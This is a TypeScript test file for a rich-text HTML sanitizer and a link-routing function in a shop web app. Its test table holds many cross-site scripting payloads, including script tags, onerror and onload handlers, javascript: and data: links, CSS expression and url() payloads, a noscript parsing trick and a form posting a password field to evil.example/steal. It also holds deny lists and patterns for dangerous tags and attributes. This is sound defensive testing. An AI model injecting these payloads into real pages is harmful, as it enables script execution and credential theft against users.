/*
 * Tests the cleaning of rich HTML and the decision where a link in it leads. For most cleaning
 * cases the output is parsed again and the resulting elements are examined, since what counts is
 * what the browser builds and not how the text looks. One group scans that tree for anything
 * forbidden, and the others check that wanted text, styles, addresses and pictures survive in an
 * exact form. Link cases need no markup: they pass an address and a list of own origins and
 * compare the returned decision.
 */
import { describe, expect, it } from 'vitest'
import './rich-text.testing'
import { linkTarget, sanitizeRichText } from './rich-text'

const BASE = 'https://shop.example'
/**
 * The origins `linkTarget` is told to treat as the app's own: the server's and that of the page. A
 * full address is read as an app route in the cases below just when its origin is one of these.
 */
const OWN = [BASE, 'http://localhost:3000']

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

const clean = (html: string) => parse(sanitizeRichText(html, BASE))

const RUNNABLE_TAGS = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'svg', 'math', 'style', 'link', 'meta', 'base']
const ADDRESS_ATTRIBUTES = ['href', 'src', 'poster', 'action', 'formaction', 'xlink:href', 'data', 'background', 'srcset']
/**
 * Tested on a value already stripped of blanks and control characters. A relative or empty address
 * fails as well, so the scan also demands that addresses have been made absolute. SVG is left out
 * of the accepted picture types because it can carry script.
 */
const SAFE_ADDRESS = /^(?:https?:|#|data:image\/(?:png|jpe?g|gif|webp|bmp);)/i

/** Everything in sanitised HTML that could run script, submit, or load from an unchecked address. */
function executableBits(box: HTMLElement): string[] {
  // Findings are collected as short texts instead of a yes or no, so a failing case names the
  // element and attribute that got through.
  const found: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (RUNNABLE_TAGS.includes(tag))
      found.push(`<${tag}>`)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      // Browsers drop tabs and line breaks inside an address and ignore blanks in front of it.
      // Removing U+0000 to U+0020 makes `Ja<tab>va` and `   java` look as the browser would read
      // them; without this a split scheme name could go unnoticed.
      const value = attr.value.replace(/[\u0000-\u0020]/g, '')
      if (name.startsWith('on'))
        found.push(`${tag}[${name}]`)
      if (ADDRESS_ATTRIBUTES.includes(name) && !SAFE_ADDRESS.test(value))
        found.push(`${tag}[${name}=${attr.value}]`)
      // A backslash is flagged by itself because CSS escapes can spell a name such as `url`
      // without its letters showing. `position` is listed because positioned content could lie
      // over the app's own screen.
      if (name === 'style' && /url\(|expression|image-set|\\|@import|position|behavior/i.test(value))
        found.push(`${tag}[style=${attr.value}]`)
      // A class could pick up the app's own styles, and an id can become a named property of
      // `window`, so neither may remain, whatever its value.
      if (name === 'class' || name === 'id')
        found.push(`${tag}[${name}]`)
    }
  }
  return found
}

describe('sanitizeRichText', () => {
  // The noscript row depends on parsing twice. With scripting off, the inner `</noscript>` is just
  // part of a title attribute; with scripting on, noscript content is raw text that ends right
  // there, and the `img` after it becomes a real element with its handler.
  it.each([
    ['a script tag', '<script>alert(1)</script>'],
    ['a script with a src', '<script src="https://evil.example/x.js"></script>'],
    ['an image with onerror', '<img src="x" onerror="alert(1)">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>'],
    ['a javascript: link in mixed case with a tab entity', '<a href="JaVa&#9;ScRiPt:alert(1)">点我</a>'],
    ['a javascript: link behind blanks', '<a href="   javascript:alert(1)">点我</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
    ['an SVG picture as data', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['an svg with onload', '<svg onload="alert(1)"><circle r="4"></circle></svg>'],
    ['mathml with a script link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['a style that loads a javascript: url', '<p style="background:url(javascript:alert(1))">字</p>'],
    ['a style that loads a remote picture', '<p style="color: red; background-image: url(https://evil.example/t.png)">字</p>'],
    ['a style expression', '<p style="width: expression(alert(1))">字</p>'],
    ['a style that covers the screen', '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%">字</div>'],
    ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:alert(1)">提交</button></form>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['a style element', '<style>body { background: url(https://evil.example/t.png) }</style>'],
    ['a click handler on a block', '<div onclick="alert(1)">字</div>'],
    ['a video with script addresses', '<video src="javascript:alert(1)" poster="javascript:alert(2)"></video>'],
    ['a table with a background address', '<table background="javascript:alert(1)"><tr><td>格</td></tr></table>'],
    ['an srcset pointing elsewhere', '<img src="/a.png" srcset="https://evil.example/a.png 2x">'],
    ['app classes and clobbering ids', '<div class="van-overlay" id="app">字</div>'],
    ['markup hidden in a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>'],
  ])('leaves nothing executable of %s', (_name, html) => {
    // An empty result would also come from dropping everything, so this group proves removal only;
    // the cases that follow prove that wanted content stays.
    expect(executableBits(clean(`<p>前</p>${html}<p>后</p>`))).toEqual([])
  })

  it('keeps text, formatting and tables', () => {
    const box = clean('<h3>产地</h3><p style="text-align: center; color: #e1251b"><strong>五常</strong>大米</p><table><tr><td>重量</td><td>5kg</td></tr></table>')

    expect(box.querySelector('h3')!.textContent).toBe('产地')
    expect(box.querySelector('p')!.getAttribute('style')).toBe('text-align: center; color: #e1251b')
    expect(box.querySelector('strong')!.textContent).toBe('五常')
    expect([...box.querySelectorAll('td')].map(td => td.textContent)).toEqual(['重量', '5kg'])
  })

  // Two of five declarations remain. The bold weight goes as a whole because of its `!important`,
  // rather than staying with the mark cut off, and the commas inside `rgb(1, 2, 3)` do not break
  // the value apart.
  it('keeps the harmless part of a style and drops the rest', () => {
    const box = clean('<p style="font-size: 14px; position: absolute; color: rgb(1, 2, 3); margin-top: -999px; font-weight: bold !important">字</p>')
    expect(box.querySelector('p')!.getAttribute('style')).toBe('font-size: 14px; color: rgb(1, 2, 3)')
  })

  // Relative addresses gain BASE, and `//cdn.example` takes over its https scheme. A hash link and
  // an inline raster picture must come out unchanged: joined to BASE, the hash would no longer be
  // a plain in-app link.
  it.each([
    ['a root-relative picture', '<img src="/upload/a.png">', 'img', 'src', `${BASE}/upload/a.png`],
    ['a bare relative picture', '<img src="upload/a.png">', 'img', 'src', `${BASE}/upload/a.png`],
    ['an absolute picture', '<img src="https://cdn.example/a.png">', 'img', 'src', 'https://cdn.example/a.png'],
    ['a protocol-relative picture', '<img src="//cdn.example/a.png">', 'img', 'src', 'https://cdn.example/a.png'],
    ['an inline raster picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', 'src', 'data:image/png;base64,iVBORw0KGgo='],
    ['a relative link', '<a href="/upload/manual.pdf">说明书</a>', 'a', 'href', `${BASE}/upload/manual.pdf`],
    ['an in-app hash link', '<a href="#/pages/product/xiangqing?id=1">看看</a>', 'a', 'href', '#/pages/product/xiangqing?id=1'],
    ['a video poster', '<video src="/upload/v.mp4" poster="/upload/p.jpg"></video>', 'video', 'poster', `${BASE}/upload/p.jpg`],
    ['a video source', '<video><source src="/upload/v.mp4"></video>', 'source', 'src', `${BASE}/upload/v.mp4`],
  ])('resolves %s', (_name, html, selector, attribute, expected) => {
    expect(clean(html).querySelector(selector)!.getAttribute(attribute)).toBe(expected)
  })

  // The requested 1200px and 800px must be gone, not merely followed by other values, hence the
  // exact style comparison. `max-width: 100%` caps the width and `height: auto` keeps the
  // proportions.
  it('makes every picture fit the width and load lazily, whatever size it asked for', () => {
    const img = clean('<img src="/a.png" width="1200" style="width: 1200px; height: 800px">').querySelector('img')!
    expect(img.getAttribute('style')).toBe('max-width: 100%; height: auto')
    expect(img.getAttribute('loading')).toBe('lazy')
  })

  // A missing `alt` reads as null, which is not '', so the first row demands that the attribute be
  // added. Without one, some screen readers read out the file name.
  it.each([
    ['without words', '<img src="/a.png">', ''],
    ['with its own words', '<img src="/a.png" alt="稻田">', '稻田'],
    ['with empty words', '<img src="/a.png" alt="">', ''],
  ])('gives a picture %s the alternative text screen readers need', (_name, html, alt) => {
    expect(clean(html).querySelector('img')!.getAttribute('alt')).toBe(alt)
  })

  it.each([
    ['empty', ''],
    ['plain text', '没有标签的文字'],
  ])('turns %s into harmless output', (_name, html) => {
    // Compares the returned string itself, without parsing: text that has no markup must come back
    // character for character.
    expect(sanitizeRichText(html, BASE)).toBe(html)
  })

  // The other base is used between two calls with BASE, so a base remembered from an earlier call
  // would show up in the second or third expectation.
  it('resolves against the base given on each call', () => {
    expect(clean('<p>x</p>').innerHTML).toBe('<p>x</p>')
    expect(parse(sanitizeRichText('<img src="/a.png">', 'https://other.example')).querySelector('img')!.getAttribute('src')).toBe('https://other.example/a.png')
    expect(clean('<img src="/a.png">').querySelector('img')!.getAttribute('src')).toBe(`${BASE}/a.png`)
  })
})

describe('linkTarget', () => {
  // The origin is weighed before the hash: a route-like hash on a foreign origin stays an external
  // link with its full address. On an own origin a known route opens in the app, an unknown one
  // leads nowhere, and an address without a hash, such as the manual, is external.
  // `#//evil.example` starts with a slash like a route but must give none.
  it.each([
    ['an app route as a hash', '#/pages/product/xiangqing?id=1', { kind: 'route', route: '/pages/product/xiangqing?id=1' }],
    ['an unknown route as a hash', '#/pages/nowhere', { kind: 'none' }],
    ['a hash that is no route', '#section', { kind: 'none' }],
    ['a hash that smuggles a host', '#//evil.example', { kind: 'none' }],
    ['the app\'s own address with a route', `${BASE}/h5/#/pages/product/xiangqing?id=1`, { kind: 'route', route: '/pages/product/xiangqing?id=1' }],
    ['the page origin with a route', 'http://localhost:3000/#/pages/index/yhxy', { kind: 'route', route: '/pages/index/yhxy' }],
    ['the app\'s own address with an unknown route', `${BASE}/h5/#/pages/nowhere`, { kind: 'none' }],
    ['another origin', 'https://other.example/page?a=1', { kind: 'external', url: 'https://other.example/page?a=1' }],
    ['another origin with a route-like hash', 'https://other.example/#/pages/product/xiangqing?id=1', { kind: 'external', url: 'https://other.example/#/pages/product/xiangqing?id=1' }],
    ['a document on the server', `${BASE}/upload/manual.pdf`, { kind: 'external', url: `${BASE}/upload/manual.pdf` }],
    ['no address', '', { kind: 'none' }],
    ['a mail address', 'mailto:a@b.example', { kind: 'none' }],
  ])('sends %s to the right place', (_name, href, expected) => {
    expect(linkTarget(href, OWN)).toEqual(expected)
  })
})
